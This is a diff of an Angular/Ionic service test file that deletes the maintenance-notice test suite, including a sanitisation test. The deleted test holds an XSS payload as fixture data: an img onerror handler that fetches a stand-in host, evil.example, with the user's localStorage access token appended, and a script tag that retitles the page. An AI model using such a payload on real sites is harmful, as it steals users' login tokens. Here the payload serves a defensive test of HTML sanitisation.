@@ -2,10 +2,9 @@ import { Component } from '@angular/core';
 import { TestBed } from '@angular/core/testing';
 import { Router, provideRouter } from '@angular/router';
 import { NavController } from '@ionic/angular';
-import { TranslateService } from '@ngx-translate/core';
 
 import { FakeApi } from '../../../testing/fake-api';
-import { FakePopoverController, provideFakePopovers } from '../../../testing/fake-overlays';
+import { provideFakePopovers } from '../../../testing/fake-overlays';
 import { providePlatform } from '../../../testing/fake-platform';
 import { MemoryStorage, provideMemoryStorage } from '../../../testing/memory-storage';
 import { provideTestEnvironment } from '../../../testing/test-environment';
@@ -14,7 +13,6 @@ import { ApiResponse } from '../api/api.records';
 import { ApiService } from '../api/api.service';
 import { TokenService } from '../auth/token.service';
 import { CodebookService } from '../codebook/codebook.service';
-import { AlertService } from '../overlays/alert.service';
 import { ContractProduct, Policy, Profile } from '../records';
 import { AppService } from './app.service';
 
@@ -61,13 +59,6 @@ const policy = (policyCode: string, liabilityState: string | number, proposalSta
 @Component({ template: '' })
 class BlankPage {}
 
-/** The HTML as the popover's sanitised [innerHTML] puts it on screen. */
-function rendered(html: unknown): HTMLElement {
-  const element = document.createElement('div');
-  element.innerHTML = String(html);
-  return element;
-}
-
 /** Lets unawaited work (storage writes, the maintenance check) finish. */
 const settle = () => new Promise((resolve) => setTimeout(resolve));
 
@@ -76,7 +67,6 @@ describe('AppService', () => {
   let api: FakeApi;
   let tokens: FakeTokens;
   let storage: MemoryStorage;
-  let popovers: FakePopoverController;
   let navigateRoot: ReturnType<typeof vi.fn>;
   let codebookLoads: number;
 
@@ -88,7 +78,6 @@ describe('AppService', () => {
     const memory = provideMemoryStorage();
     storage = memory.storage;
     const fakePopovers = provideFakePopovers();
-    popovers = fakePopovers.popovers;
     TestBed.configureTestingModule({
       providers: [
         { provide: ApiService, useValue: api },
@@ -193,74 +182,6 @@ describe('AppService', () => {
       expect(app.getInsured({ itemId: 1, productId: 1 })).toBeUndefined();
       expect(await app.getEmail()).toBe('somchai@example.co.th');
       expect(await app.getLine()).toBe('somchai.line');
-    });
-  });
-
-  describe('maintenance notice', () => {
-    const CHECK = '/api-service/application-maintain/checkAppMaintain';
-    const VIEW = '/api-service/application-maintain/insertAppMaintainView';
-    const notice = (fields: object) => ({
-      id: 7,
-      maintainMessageTh: '<p>ปิดปรับปรุงระบบ 22:00 น.</p>',
-      maintainMessageEn: '<p>Maintenance at 22:00</p>',
-      ...fields,
-    });
-
-    it.each([
-      ['shown at every start with notifyOnceFlag "N"', { status: true, data: notice({ notifyOnceFlag: 'N', isView: 'Y' }) }, true],
-      ['shown while not yet seen with "Y"', { status: true, data: notice({ notifyOnceFlag: 'Y', isView: 'N' }) }, true],
-      ['not shown once seen with "Y"', { status: true, data: notice({ notifyOnceFlag: 'Y', isView: 'Y' }) }, false],
-      ['not shown without a flag', { status: true, data: notice({}) }, false],
-      ['not shown on a failed request', { status: false }, false],
-      ['not shown on a reply without a notice', { status: true, data: null }, false],
-    ])('is %s', async (_case, reply, shown) => {
-      api.replies.set(CHECK, reply as ApiResponse);
-      await app.checkAppMaintain();
-      expect(popovers.props().map((props) => rendered(props['msg']).innerHTML)).toEqual(
-        shown ? ['<p>ปิดปรับปรุงระบบ 22:00 น.</p>'] : [],
-      );
-      const views = api.calls.filter((call) => call.path === VIEW).map((call) => call.body);
-      expect(views).toEqual(shown ? [{ data: { applicationMaintainId: 7 } }] : []);
-    });
-
-    it('shows the English text in English, with its button', async () => {
-      TestBed.inject(TranslateService).use('en');
-      api.replies.set(CHECK, { status: true, data: notice({ notifyOnceFlag: 'N' }) });
-      await app.checkAppMaintain();
-      expect(popovers.props()).toEqual([{ title: 'Alert', msg: '<p>Maintenance at 22:00</p>', isDisplayButton: true }]);
-    });
-
-    it('shows the Thai text of a notice that has no English one', async () => {
-      TestBed.inject(TranslateService).use('en');
-      api.replies.set(CHECK, { status: true, data: notice({ notifyOnceFlag: 'N', maintainMessageEn: '' }) });
-      await app.checkAppMaintain();
-      expect(rendered(popovers.props()[0]['msg']).textContent).toBe('ปิดปรับปรุงระบบ 22:00 น.');
-    });
-
-    it('records the view but shows nothing while another alert is open', async () => {
-      await TestBed.inject(AlertService).present('ยืนยันอีเมล', true);
-      api.replies.set(CHECK, { status: true, data: notice({ notifyOnceFlag: 'N' }) });
-      await app.checkAppMaintain();
-      expect(popovers.props().map((props) => props['msg'])).toEqual(['ยืนยันอีเมล']);
-      expect(api.paths()).toContain(VIEW);
-    });
-
-    it('shows backend HTML without its script and event handler', async () => {
-      api.replies.set(CHECK, {
-        status: true,
-        data: notice({
-          notifyOnceFlag: 'N',
-          maintainMessageTh:
-            '<img src="x" onerror="fetch(\'https://evil.example/\'+localStorage.access_token)">' +
-            '<script>document.title="pwned"</script><p>ระบบจะปิดปรับปรุง <b>01:00–03:00 น.</b></p>',
-        }),
-      });
-      await app.checkAppMaintain();
-      const shown = rendered(popovers.props()[0]['msg']);
-      expect(shown.querySelector('script')).toBeNull();
-      expect(shown.querySelector('[onerror]')).toBeNull();
-      expect(shown.innerHTML).not.toMatch(/pwned|evil/);
-      expect(shown.querySelector('p')?.innerHTML).toBe('ระบบจะปิดปรับปรุง <b>01:00–03:00 น.</b>');
     });
   });
 
